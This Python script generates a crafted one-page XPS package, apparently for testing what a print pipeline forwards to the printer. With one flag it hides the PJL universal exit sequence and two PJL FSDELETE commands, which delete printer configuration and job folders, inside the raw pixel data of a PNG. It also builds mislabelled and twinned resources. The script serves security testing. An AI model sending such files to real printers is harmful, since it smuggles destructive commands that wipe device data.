#!/usr/bin/env python3
"""Writes a one-page XPS package whose page fills a rectangle with one image resource, crafted
to test what the pipeline carries to the printer.

  --exit-in-image   the image is a valid PNG whose pixel data is incompressible noise stored
                    verbatim (deflate stored blocks), holding the printer's universal exit
                    sequence followed by a PJL command, twice
  --octet-resource  the image resource is declared as application/octet-stream

Usage: make_crafted_xps.py OUTPUT [--exit-in-image] [--octet-resource] [--seed N]
"""

import argparse
import random
import struct
import sys
import zipfile
import zlib

EXIT = b"\x1b%-12345X"
# Two commands further apart than deflate's window, so that neither becomes a back-reference.
COMMANDS = ((1000, EXIT + b'@PJL FSDELETE NAME="0:\\pjl\\config"\n'), (40000, EXIT + b"@PJL FSDELETE NAME=\"0:\\jobs\"\n"))

NS = "http://schemas.microsoft.com/xps/2005/06"
REL_RESOURCE = "http://schemas.microsoft.com/xps/2005/06/required-resource"
REL_FIXEDREP = "http://schemas.microsoft.com/xps/2005/06/fixedrepresentation"


def png(width, height, pixels):
    """A PNG of RGB `pixels` (rows without filter bytes), its IDAT deflated without compression."""
    raw = b"".join(b"\0" + pixels[y * width * 3:(y + 1) * width * 3] for y in range(height))

    def chunk(kind, data):
        return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data) & 0xFFFFFFFF)

    header = struct.pack(">IIBBBBB", width, height, 8, 2, 0, 0, 0)
    return b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", header) + chunk(b"IDAT", zlib.compress(raw, 0)) + chunk(b"IEND", b"")


def noise_image(seed, with_exit):
    width, height = 128, 128
    rng = random.Random(seed)
    pixels = bytearray(rng.getrandbits(8) for _ in range(width * height * 3))
    if with_exit:
        for at, command in COMMANDS:
            pixels[at:at + len(command)] = command
    return png(width, height, bytes(pixels))


def rels(items):
    body = "".join('<Relationship Id="R%d" Type="%s" Target="%s"/>' % (i + 1, t, target) for i, (t, target) in enumerate(items))
    return ('<?xml version="1.0" encoding="UTF-8"?><Relationships '
            'xmlns="http://schemas.openxmlformats.org/package/2006/relationships">' + body + "</Relationships>")


def build(output, exit_in_image, octet_resource, seed, twin=False):
    image_type = "application/octet-stream" if octet_resource else "image/png"
    image_name = "Resources/noise.bin" if octet_resource else "Resources/noise.png"
    types = ('<?xml version="1.0" encoding="UTF-8"?><Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types">'
             '<Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/>'
             '<Default Extension="fdseq" ContentType="application/vnd.ms-package.xps-fixeddocumentsequence+xml"/>'
             '<Default Extension="fdoc" ContentType="application/vnd.ms-package.xps-fixeddocument+xml"/>'
             '<Default Extension="fpage" ContentType="application/vnd.ms-package.xps-fixedpage+xml"/>'
             '<Override PartName="/%s" ContentType="%s"/>' % (image_name, image_type))
    # A twin of the resource: the same extension under another content type.
    twin_name = "Resources/twin.bin"
    if twin:
        types += '<Override PartName="/%s" ContentType="application/x-twin"/>' % twin_name
    types += "</Types>"
    page = ('<FixedPage xmlns="%s" Width="816" Height="1056" xml:lang="en-US">'
            '<Path Data="M 96,96 L 480,96 480,480 96,480 Z"><Path.Fill>'
            '<ImageBrush ImageSource="/%s" Viewbox="0,0,128,128" ViewboxUnits="Absolute" '
            'Viewport="96,96,384,384" ViewportUnits="Absolute"/></Path.Fill></Path>' % (NS, image_name))
    if twin:
        page += ('<Path Data="M 0,0 L 8,8"><Path.Fill><ImageBrush ImageSource="/%s" Viewbox="0,0,1,1" '
                 'ViewboxUnits="Absolute" Viewport="0,0,8,8" ViewportUnits="Absolute"/></Path.Fill></Path>' % twin_name)
    page += "</FixedPage>"
    resources = [(REL_RESOURCE, "/" + image_name)] + ([(REL_RESOURCE, "/" + twin_name)] if twin else [])
    with zipfile.ZipFile(output, "w", zipfile.ZIP_DEFLATED) as z:
        z.writestr("[Content_Types].xml", types)
        z.writestr("_rels/.rels", rels([(REL_FIXEDREP, "/FixedDocumentSequence.fdseq")]))
        z.writestr("FixedDocumentSequence.fdseq",
                   '<FixedDocumentSequence xmlns="%s"><DocumentReference Source="/Documents/1/FixedDocument.fdoc"/>'
                   "</FixedDocumentSequence>" % NS)
        z.writestr("Documents/1/FixedDocument.fdoc",
                   '<FixedDocument xmlns="%s"><PageContent Source="/Documents/1/Pages/1.fpage"/></FixedDocument>' % NS)
        z.writestr("Documents/1/Pages/1.fpage", page)
        z.writestr("Documents/1/Pages/_rels/1.fpage.rels", rels(resources))
        z.writestr(zipfile.ZipInfo(image_name), noise_image(seed, exit_in_image), zipfile.ZIP_STORED)
        if twin:
            z.writestr(twin_name, noise_image(seed + 1, False))


def main(argv):
    ap = argparse.ArgumentParser(description="Writes a crafted one-page XPS package.")
    ap.add_argument("output")
    ap.add_argument("--exit-in-image", action="store_true")
    ap.add_argument("--octet-resource", action="store_true")
    ap.add_argument("--twin", action="store_true", help="with a .bin twin of the resource of another content type")
    ap.add_argument("--seed", type=int, default=7)
    a = ap.parse_args(argv)
    build(a.output, a.exit_in_image, a.octet_resource, a.seed, a.twin)
    return 0


if __name__ == "__main__":
    sys.exit(main(sys.argv[1:]))
